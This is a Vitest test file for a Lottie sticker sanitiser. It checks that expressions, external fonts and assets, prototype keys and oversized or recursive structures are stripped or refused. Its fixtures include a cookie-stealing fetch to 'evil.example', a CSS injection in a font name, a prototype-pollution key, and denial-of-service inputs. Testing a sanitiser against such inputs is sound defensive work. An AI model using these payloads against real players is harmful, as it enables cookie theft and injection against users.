import { Gunzip, gzipSync, strToU8 } from 'fflate';
import { describe, expect, it } from 'vitest';
import {
  cleanAnimation,
  MAX_STICKER_FRAMES,
  readStickerAnimation,
  stickerPlayerOptions,
} from './cleanAnimation';
import { MAX_STICKER_BYTES } from './media';

type Json = Record<string, unknown>;

const PNG = 'data:image/png;base64,iVBORw0KGgo=';
const EVIL = 'https://evil.example';

const still = (k: unknown) => ({ a: 0, k });
const transform = (extra: Json = {}) => ({
  o: still(100),
  r: still(0),
  p: still([64, 64, 0]),
  a: still([0, 0, 0]),
  s: still([100, 100, 100]),
  ...extra,
});
const shapeLayer = (extra: Json = {}): Json => ({
  ty: 4,
  ind: 1,
  ks: transform(),
  shapes: [
    { ty: 'el', p: still([0, 0]), s: still([96, 96]) },
    { ty: 'fl', c: still([1, 0, 0, 1]), o: still(100) },
  ],
  ip: 0,
  op: 60,
  st: 0,
  ...extra,
});
const precompLayer = (refId: string): Json => ({
  ty: 0,
  ind: 2,
  refId,
  ks: transform(),
  w: 128,
  h: 128,
  ip: 0,
  op: 60,
  st: 0,
});
const imageLayer = (refId: string): Json => ({ ty: 2, ind: 3, refId, ks: transform(), ip: 0, op: 60, st: 0 });
const textLayer: Json = {
  ty: 5,
  ind: 4,
  ks: transform(),
  t: { d: { k: [{ s: { t: 'hi', f: 'Evil' }, t: 0 }] } },
};
const precomp = (id: string, layers: Json[]) => ({ id, layers });

function animation(extra: Json = {}): Json {
  return {
    v: '5.7.4',
    fr: 60,
    ip: 0,
    op: 180,
    w: 512,
    h: 512,
    ddd: 0,
    assets: [],
    layers: [shapeLayer()],
    ...extra,
  };
}

function cleaned(input: unknown): Json {
  const result = cleanAnimation(input);
  if (!result.ok) {
    throw new Error(`refused: ${result.reason}`);
  }
  return result.animation;
}

const font = (fOrigin: string, origin: number, fPath: string, fFamily = 'Evil') => ({
  fName: fFamily,
  fFamily,
  fStyle: 'Regular',
  fOrigin,
  origin,
  fPath,
});

describe('cleanAnimation: what survives', () => {
  it('keeps a plain sticker as it is', () => {
    expect(cleaned(animation())).toEqual(animation());
  });

  it.each([
    ['a Google font sheet', font('g', 1, `${EVIL}/sheet.css`)],
    ['a type-kit sheet', font('t', 2, `${EVIL}/kit.css`)],
    [
      'a font family pasted into a style sheet',
      font('p', 3, `${EVIL}/f.woff`, "x; } * { background: url('//evil.example/t') } a {"),
    ],
    ['a local font', font('n', 0, '')],
  ])('drops the font list and glyphs: %s', (_name, entry) => {
    const out = cleaned(
      animation({ fonts: { list: [entry] }, chars: [{ ch: 'a', fFamily: 'Evil', data: {} }] }),
    );
    expect(out).toEqual(animation());
  });

  it.each([
    ['a path under an outside base', { id: 'i', w: 8, h: 8, u: `${EVIL}/`, p: 'a.png', e: 0 }],
    ['an embedded flag on an outside address', { id: 'i', w: 8, h: 8, u: '', p: `${EVIL}/a.png`, e: 1 }],
    ['a path beside the animation', { id: 'i', w: 8, h: 8, u: 'images/', p: 'img_0.png' }],
    ['a protocol-relative address', { id: 'i', w: 8, h: 8, u: '', p: '//evil.example/a.png', e: 1 }],
    ['an inline svg picture', { id: 'i', w: 8, h: 8, p: 'data:image/svg+xml;base64,PHN2Zz4=', e: 1 }],
    ['an inline page', { id: 'i', w: 8, h: 8, p: 'data:text/html;base64,PGI+', e: 1 }],
    ['inline png that is not base64', { id: 'i', w: 8, h: 8, p: 'data:image/png,<svg>', e: 1 }],
    ['inline png followed by more', { id: 'i', w: 8, h: 8, p: `${PNG}\n${EVIL}`, e: 1 }],
    ['a data file loaded by path', { id: 'i', t: 3, u: `${EVIL}/`, p: 'data.json', e: 0 }],
    ['an image sequence', { id: 'i', t: 'seq', w: 8, h: 8, p: PNG, e: 1 }],
    ['a picture without an id', { w: 8, h: 8, p: PNG, e: 1 }],
  ])('drops an asset that is not an inline picture: %s', (_name, asset) => {
    expect(cleaned(animation({ assets: [asset] })).assets).toEqual([]);
  });

  it.each([
    ['png', PNG],
    ['jpeg', 'data:image/jpeg;base64,/9j/4AAQ'],
    ['webp', 'data:image/webp;base64,UklGRg=='],
  ])('keeps an inline %s picture, used as it stands and without its other fields', (_name, p) => {
    const asset = { id: 'pic', w: 16, h: 16, u: `${EVIL}/`, p, e: 0, pr: 'none', extra: { x: 'evil()' } };
    const out = cleaned(animation({ assets: [asset], layers: [imageLayer('pic')] }));
    expect(out.assets).toEqual([{ id: 'pic', w: 16, h: 16, u: '', p, e: 1 }]);
    expect(out.layers).toEqual([imageLayer('pic')]);
  });

  it('strips expressions and keeps curve handles and split positions', () => {
    const keyframes = {
      a: 1,
      x: 'fetch("https://evil.example/" + document.cookie)',
      k: [
        { t: 0, s: [60], i: { x: [0.5], y: [1] }, o: { x: [0.5], y: [0] } },
        { t: 30, s: [100] },
      ],
    };
    const split = { s: true, x: { a: 0, k: 10, x: 'evil()' }, y: { a: 0, k: 20 } };
    const layer = shapeLayer({
      ks: transform({ o: keyframes, p: split }),
      shapes: [
        { ty: 'gr', it: [{ ty: 'rc', s: { a: 0, k: [4, 4], x: 'evil()' }, p: still([0, 0]), r: still(0) }] },
      ],
      ef: [{ ty: 5, ef: [{ ty: 0, v: { a: 0, k: 1, x: 'evil()' } }] }],
    });
    const { x: _expression, ...plainKeyframes } = keyframes;
    expect(cleaned(animation({ layers: [layer] })).layers).toEqual([
      shapeLayer({
        ks: transform({ o: plainKeyframes, p: { s: true, x: { a: 0, k: 10 }, y: { a: 0, k: 20 } } }),
        shapes: [{ ty: 'gr', it: [{ ty: 'rc', s: { a: 0, k: [4, 4] }, p: still([0, 0]), r: still(0) }] }],
        ef: [{ ty: 5, ef: [{ ty: 0, v: { a: 0, k: 1 } }] }],
      }),
    ]);
  });

  it('takes away names that become element ids and classes, and prototype keys', () => {
    const hostile = JSON.parse(
      '{"ty":4,"ind":1,"ln":"root","cl":"lottie","__proto__":{"polluted":true},"ks":{},"shapes":[{"ty":"gr","ln":"app","cl":"x","it":[]}]}',
    ) as Json;
    const out = cleaned(animation({ layers: [hostile] }));
    expect(out.layers).toEqual([{ ty: 4, ind: 1, ks: {}, shapes: [{ ty: 'gr', it: [] }] }]);
    expect(({} as Json).polluted).toBeUndefined();
  });

  it('cleans nested precompositions and keeps them in the assets', () => {
    const inner = shapeLayer({ ks: transform({ r: { a: 0, k: 0, x: 'evil()' } }), ln: 'inner' });
    const out = cleaned(
      animation({
        fonts: { list: [font('g', 1, `${EVIL}/sheet.css`)] },
        assets: [
          precomp('outer', [precompLayer('inner'), shapeLayer()]),
          precomp('inner', [inner]),
          { id: 'far', u: EVIL, p: '/a.png' },
        ],
        layers: [precompLayer('outer')],
      }),
    );
    expect(out).toEqual(
      animation({
        assets: [precomp('inner', [shapeLayer()]), precomp('outer', [precompLayer('inner'), shapeLayer()])],
        layers: [precompLayer('outer')],
      }),
    );
  });

  it('drops what the root carries besides the drawing: more files by path, markers, extra fields', () => {
    const out = cleaned(
      animation({
        segments: [{ time: 1 }],
        markers: [{ tm: 0, cm: 'a', dr: 1 }],
        props: { a: 1 },
        meta: { g: 'x' },
      }),
    );
    expect(out).toEqual(animation());
  });

  it('bounds a huge frame count to one minute of frames', () => {
    expect(cleaned(animation({ ip: 10, op: 1e12 })).op).toBe(10 + MAX_STICKER_FRAMES);
    expect(cleaned(animation({ ip: 0, op: 90 })).op).toBe(90);
  });

  it('hands the player inline data and nothing it would fetch by path', () => {
    const data = cleaned(animation()) as Parameters<typeof stickerPlayerOptions>[1];
    expect(stickerPlayerOptions('box', data)).toEqual({
      container: 'box',
      renderer: 'svg',
      loop: true,
      autoplay: true,
      animationData: data,
    });
  });
});

describe('cleanAnimation: what needs the still form', () => {
  const deep = (levels: number): Json[] => {
    const assets: Json[] = [];
    for (let i = 0; i < levels; i += 1) {
      assets.push(precomp(`p${i}`, [i + 1 < levels ? precompLayer(`p${i + 1}`) : shapeLayer()]));
    }
    return assets;
  };

  const repeater = (c: unknown) => ({ ty: 'rp', c, o: still(0), tr: {} });
  const repeated = (...copies: unknown[]): Json[] =>
    copies.reduceRight<Json[]>(
      (inner, c) => [{ ty: 'gr', it: [...inner, repeater(c)] }],
      [{ ty: 'el', p: still([0, 0]), s: still([4, 4]) }],
    );
  /** `levels` precompositions, each shown `uses` times by the one above it. */
  const fanOut = (levels: number, uses: number): Json[] => {
    const assets: Json[] = [];
    for (let i = 0; i < levels; i += 1) {
      const below =
        i + 1 < levels ? Array.from({ length: uses }, () => precompLayer(`f${i + 1}`)) : [shapeLayer()];
      assets.push(precomp(`f${i}`, below));
    }
    return assets;
  };

  it.each<[string, unknown]>([
    ['a repeater of 4,000 copies', animation({ layers: [shapeLayer({ shapes: repeated(still(4000)) })] })],
    ['a repeater of a billion copies', animation({ layers: [shapeLayer({ shapes: repeated(still(1e9)) })] })],
    [
      'a repeater that grows to a million copies',
      animation({
        layers: [
          shapeLayer({
            shapes: repeated({
              a: 1,
              k: [
                { t: 0, s: [1] },
                { t: 30, s: [1e6] },
              ],
            }),
          }),
        ],
      }),
    ],
    [
      'repeaters of 200 inside repeaters of 200',
      animation({ layers: [shapeLayer({ shapes: repeated(still(200), still(200)) })] }),
    ],
    [
      'a precomposition shown ten times at each of eight levels',
      animation({ assets: fanOut(8, 10), layers: [precompLayer('f0')] }),
    ],
    ['a text layer (it needs the fonts)', animation({ layers: [textLayer] })],
    [
      'a text layer inside a precomposition',
      animation({ assets: [precomp('c', [textLayer])], layers: [precompLayer('c')] }),
    ],
    ['a text layer in an unused precomposition', animation({ assets: [precomp('c', [textLayer])] })],
    [
      'an image layer whose picture was outside',
      animation({ assets: [{ id: 'i', u: `${EVIL}/`, p: 'a.png' }], layers: [imageLayer('i')] }),
    ],
    ['an image layer without its picture', animation({ layers: [imageLayer('none')] })],
    [
      'an image layer pointing at a precomposition',
      animation({ assets: [precomp('c', [shapeLayer()])], layers: [imageLayer('c')] }),
    ],
    [
      'a precomposition layer pointing at a picture',
      animation({ assets: [{ id: 'i', p: PNG, e: 1 }], layers: [precompLayer('i')] }),
    ],
    ['a missing precomposition', animation({ layers: [precompLayer('gone')] })],
    [
      'a precomposition that contains itself',
      animation({ assets: [precomp('a', [precompLayer('a')])], layers: [precompLayer('a')] }),
    ],
    [
      'two precompositions that contain each other',
      animation({
        assets: [precomp('a', [precompLayer('b')]), precomp('b', [precompLayer('a')])],
        layers: [precompLayer('a')],
      }),
    ],
    ['precompositions nested 40 deep', animation({ assets: deep(40), layers: [precompLayer('p0')] })],
    [
      'precompositions nested 40 deep, listed from the innermost',
      animation({ assets: deep(40).reverse(), layers: [precompLayer('p0')] }),
    ],
    ['an audio layer', animation({ layers: [{ ty: 6, refId: 'snd' }] })],
    ['an unknown layer kind', animation({ layers: [{ ty: 99 }] })],
    ['a layer that is not an object', animation({ layers: ['x'] })],
    ['layers that are not a list', animation({ layers: { ty: 4 } })],
    [
      'a solid whose colour names another document',
      animation({ layers: [{ ty: 1, sc: `url(${EVIL}/p.svg#a)`, ks: {} }] }),
    ],
    ['a frame rate of 0', animation({ fr: 0 })],
    ['a frame rate of a million', animation({ fr: 1e6 })],
    ['no frames', animation({ ip: 10, op: 10 })],
    ['frames that are not numbers', animation({ op: '180' })],
    ['a huge canvas', animation({ w: 1e9, h: 512 })],
    ['a canvas without a size', animation({ w: 0 })],
    [
      'data nested thousands deep',
      animation({
        layers: [shapeLayer({ ks: JSON.parse(`${'['.repeat(5000)}${']'.repeat(5000)}`) as unknown })],
      }),
    ],
    ['a list', [animation()]],
    ['text', 'animation'],
    ['nothing', null],
  ])('%s', (_name, input) => {
    expect(cleanAnimation(input).ok).toBe(false);
  });

  it('keeps repeaters and reused precompositions of a size stickers use', () => {
    const shapes = repeated(still(12), {
      a: 1,
      k: [
        { t: 0, s: [3] },
        { t: 30, s: [20] },
      ],
    });
    const out = cleaned(
      animation({ assets: fanOut(3, 10), layers: [precompLayer('f0'), shapeLayer({ shapes })] }),
    );
    expect(out.layers).toEqual([precompLayer('f0'), shapeLayer({ shapes })]);
  });

  it('keeps precompositions nested a few deep and a plain solid', () => {
    const out = cleaned(
      animation({ assets: deep(8), layers: [precompLayer('p0'), { ty: 1, sc: '#ff0000', ks: {} }] }),
    );
    expect((out.assets as unknown[]).length).toBe(8);
  });
});

describe('readStickerAnimation', () => {
  const inflate = async (data: Uint8Array, onChunk: (chunk: Uint8Array) => void) => {
    new Gunzip((chunk) => onChunk(chunk)).push(data, true);
  };
  const hostile = animation({ fonts: { list: [font('g', 1, `${EVIL}/sheet.css`)] } });

  it.each([
    ['gzipped', gzipSync(strToU8(JSON.stringify(hostile)))],
    ['plain', strToU8(JSON.stringify(hostile))],
  ])('reads a %s file into clean data', async (_name, bytes) => {
    expect(await readStickerAnimation(bytes, inflate)).toEqual(animation());
  });

  it.each([
    [
      'unpacks beyond the cap',
      gzipSync(strToU8(`{"a":"${' '.repeat(MAX_STICKER_BYTES)}"}`)),
      'sticker too large',
    ],
    ['is beyond the cap unpacked', strToU8(`{"a":"${' '.repeat(MAX_STICKER_BYTES)}"}`), 'sticker too large'],
    ['is not JSON', strToU8('{'), /JSON/],
    [
      'cannot play once cleaned',
      strToU8(JSON.stringify(animation({ layers: [textLayer] }))),
      'needs a text layer',
    ],
  ])('fails for a file that %s', async (_name, bytes, message) => {
    await expect(readStickerAnimation(bytes, inflate)).rejects.toThrow(message);
  });
});
